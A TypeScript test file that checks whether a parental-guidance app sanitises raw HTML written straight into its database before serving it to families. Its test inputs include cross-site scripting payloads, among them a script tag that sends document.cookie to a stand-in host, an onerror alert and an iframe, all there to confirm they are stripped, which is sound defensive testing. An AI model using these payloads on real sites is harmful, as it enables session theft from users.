import assert from 'node:assert/strict';
import { after, before, test } from 'node:test';
import { startTestServer, type Account, type TestServer } from './helpers.ts';

let server: TestServer;
let family: Account;
before(async () => {
  server = await startTestServer();
  family = await server.register();
});
after(() => server.stop());

test('a protocol stored raw, as from before the sanitiser or restored from then, reaches families sanitised', async () => {
  const [row] = await server.ctx.store.db.selectFrom('parental_guidances').select(['id', 'ulid']).limit(1).execute();
  // Written straight into the row, its version (updated_at) left as it was.
  const write = (html: string) =>
    server.ctx.store.db
      .updateTable('parental_guidances')
      .set({ behavior: html, antecedent_strategy: `<p onclick="roubar()">antes</p>${html}` })
      .where('id', '=', row.id)
      .execute();
  const read = async () => {
    const one = await server.call('GET', `/guidelines/${row.ulid}`, { token: family.token });
    const all = await server.call('GET', '/guidelines', { token: family.token });
    const listed = all.json.data.find((item: { ulid: string }) => item.ulid === row.ulid);
    assert.deepEqual(listed, one.json.data);
    return one.json.data;
  };

  await write(
    '<p>Fica <strong>calma</strong>.</p><script>fetch("https://e.x/?" + document.cookie)</script><img src=x onerror=alert(1)>',
  );
  let data = await read();
  assert.equal(data.behavior, '<p>Fica <strong>calma</strong>.</p>');
  assert.equal(data.antecedent_strategy, '<p>antes</p><p>Fica <strong>calma</strong>.</p>');
  // Read again from what was kept for this version, and the same.
  assert.deepEqual(await read(), data);

  // Another text under the same version is not taken for the one kept.
  await write('<p>Outro texto</p><iframe src="https://e.x"></iframe>');
  data = await read();
  assert.equal(data.behavior, '<p>Outro texto</p>');
});
